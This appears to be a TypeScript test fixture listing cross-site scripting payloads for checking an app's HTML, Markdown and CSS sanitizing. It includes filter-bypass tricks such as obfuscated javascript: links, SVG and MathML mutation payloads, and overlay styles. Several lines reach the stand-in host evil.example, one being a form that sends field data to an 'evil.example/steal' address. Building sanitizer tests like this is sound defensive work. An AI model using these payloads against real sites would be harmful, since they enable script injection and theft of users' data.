/** The host the corpus's payloads try to reach: nothing of it may ever load. */
export const FOREIGN_HOST = 'evil.example';

/**
 * Script-injection payloads for every field the app shows as HTML. Each one, if it ever ran,
 * would set `top.__xss`, open a dialog or write "XSS-" to the console; "N" is replaced by the
 * payload's number so that a failure names the payload that got through.
 */
export const HTML_PAYLOADS: readonly string[] = [
  // Event attributes.
  '<img src="x" onerror="top.__xss=N">',
  '<IMG SRC=x OnErRoR=top.__xss=N>',
  '<img src=x onerror=&#116;op.__xss=N>',
  '<svg onload="top.__xss=N"></svg>',
  '<body onload="top.__xss=N">',
  '<details open ontoggle="top.__xss=N"><summary>x</summary></details>',
  '<input autofocus onfocus="top.__xss=N">',
  '<video><source onerror="top.__xss=N"></video>',
  '<audio src="x" onerror="top.__xss=N"></audio>',
  '<div onmouseover="top.__xss=N">survol</div>',
  '<p onclick="top.__xss=N" class="xss-click">cliquer</p>',
  // Script elements, plain and disguised.
  '<script>top.__xss=N</script>',
  '<scr<script>ipt>top.__xss=N</scr</script>ipt>',
  '<script src="data:text/javascript,top.__xss=N"></script>',
  "<script>console.log('XSS-N')</script>",
  // Addresses that run code.
  '<a href="javascript:top.__xss=N" class="xss-click">lien</a>',
  '<a href="  javascript:top.__xss=N" class="xss-click">lien espacé</a>',
  '<a href="jav&#x09;ascript:top.__xss=N" class="xss-click">lien tabulé</a>',
  '<a href="data:text/html,<script>alert(N)</script>" class="xss-click">lien data</a>',
  '<a href="vbscript:msgbox(N)" class="xss-click">lien vbs</a>',
  '<iframe src="javascript:top.__xss=N"></iframe>',
  '<iframe srcdoc="<script>top.__xss=N</script>"></iframe>',
  '<iframe src="data:text/html,<script>alert(N)</script>"></iframe>',
  '<object data="javascript:top.__xss=N"></object>',
  '<embed src="javascript:top.__xss=N">',
  '<form action="javascript:top.__xss=N"><button class="xss-click">envoyer</button></form>',
  '<div style="background:url(javascript:top.__xss=N)">fond</div>',
  '<meta http-equiv="refresh" content="0;url=javascript:top.__xss=N">',
  '<base href="javascript:top.__xss=N//">',
  // SVG and MathML tricks.
  '<svg><script>top.__xss=N</script></svg>',
  '<svg><a xlink:href="javascript:top.__xss=N"><text y="20">svg</text></a></svg>',
  '<svg><animate onbegin="top.__xss=N" attributeName="x" dur="1s"></animate></svg>',
  '<svg><set attributeName="onload" to="top.__xss=N"></set></svg>',
  '<svg><foreignObject><img src="x" onerror="top.__xss=N"></foreignObject></svg>',
  '<math><mtext><table><mglyph><style><img src="x" onerror="top.__xss=N">',
  '<math href="javascript:top.__xss=N">math</math>',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=top.__xss=N src>">',
  // Broken markup and break-outs.
  '<img src="x" onerror="top.__xss=N"',
  '"><img src=x onerror=top.__xss=N>',
  "'><script>top.__xss=N</script>",
  '<noscript><p title="</noscript><img src=x onerror=top.__xss=N>"></p></noscript>',
  '<style>@import "javascript:top.__xss=N";</style><b>style</b>',
  '<!--<img src="--><img src=x onerror=top.__xss=N//">',
  '<textarea><img src=x onerror=top.__xss=N></textarea>',
  // Pictures and frames whose address is not a picture's or a page's, some naming the foreign host.
  '<img src="data:text/html,<script>alert(N)</script>">',
  '<img src="vbscript:msgbox(N)">',
  '<iframe src="http://evil.example/frame-N"></iframe>',
  '<iframe srcdoc="<img src=https://evil.example/srcdoc-N.gif>"></iframe>',
  '<img srcset="https://evil.example/srcset-N.gif 1x">',
  '<video poster="https://evil.example/poster-N.gif"></video>',
  '<audio autoplay src="https://evil.example/audio-N.mp3"></audio>',
  '<svg><image href="https://evil.example/svg-N.gif"></image></svg>',
  '<input type="image" src="https://evil.example/input-N.gif">',
  '<table background="https://evil.example/table-N.gif"><tr><td>case</td></tr></table>',
  '<link rel="prefetch" href="https://evil.example/prefetch-N">',
  '<object data="https://evil.example/object-N"></object>',
  '<style>@import url("https://evil.example/import-N.css");</style>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh-N">',
  '<a ping="https://evil.example/ping-N" href="#" class="xss-click">ping</a>',
  // Texts that would lie over the page and its title bar.
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">couvre N</div>',
  '<div style="position:sticky;top:0;z-index:99999;height:200vh;background:#fff">colle N</div>',
  '<p style="position: absolute !important; inset: 0; z-index: 99999">posé N</p>',
];

/** The payloads with their numbers, each where a field takes one. */
export function numbered(payloads: readonly string[] = HTML_PAYLOADS): string[] {
  return payloads.map((payload, i) => payload.replace(/\bN\b/g, String(i + 1)));
}

/** All payloads in one field, each in its own paragraph: many on one page keeps the check fast. */
export function allInOne(payloads: readonly string[] = HTML_PAYLOADS): string {
  return numbered(payloads)
    .map((payload) => `<p>${payload}</p>`)
    .join('\n');
}

/** Markdown release notes: the HTML payloads and Markdown's own ways to write a link. */
export function markdownNotes(): string {
  return [
    '## Nouveautés',
    '- [lien](javascript:top.__xss=101)',
    '- ![image](javascript:top.__xss=102)',
    '- <javascript:top.__xss=103>',
    '- [data](data:text/html,<script>alert(104)</script>)',
    '',
    ...numbered(),
  ].join('\n');
}

/** Style sheets a town might send: none may add markup or run code. */
export const CSS_PAYLOADS: readonly string[] = [
  '</style><script>top.__xss=201</script>',
  '</style><img src=x onerror=top.__xss=202>',
  'body { background: url("javascript:top.__xss=203"); }',
  '@import url("javascript:top.__xss=204");',
  '.x { behavior: url(x.htc); -moz-binding: url("data:text/xml,<x/>"); }',
];

/**
 * Markup that runs no script but could still carry the user away or change the app: a form that
 * sends the page elsewhere with its fields, fields and buttons, and style elements.
 */
export const FORM_AND_STYLE_PAYLOADS: readonly string[] = [
  '<form action="https://evil.example/steal" method="get"><input name="q" value="x"><button type="submit" class="xss-click">envoyer</button></form>',
  '<form><input type="submit" value="valider" class="xss-click" formaction="https://evil.example/"></form>',
  '<button formaction="https://evil.example/" class="xss-click">bouton</button>',
  '<textarea name="t">texte</textarea><select name="s"><option>1</option></select>',
  '<style>ion-app { display: none !important } body { background: red !important }</style>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
];
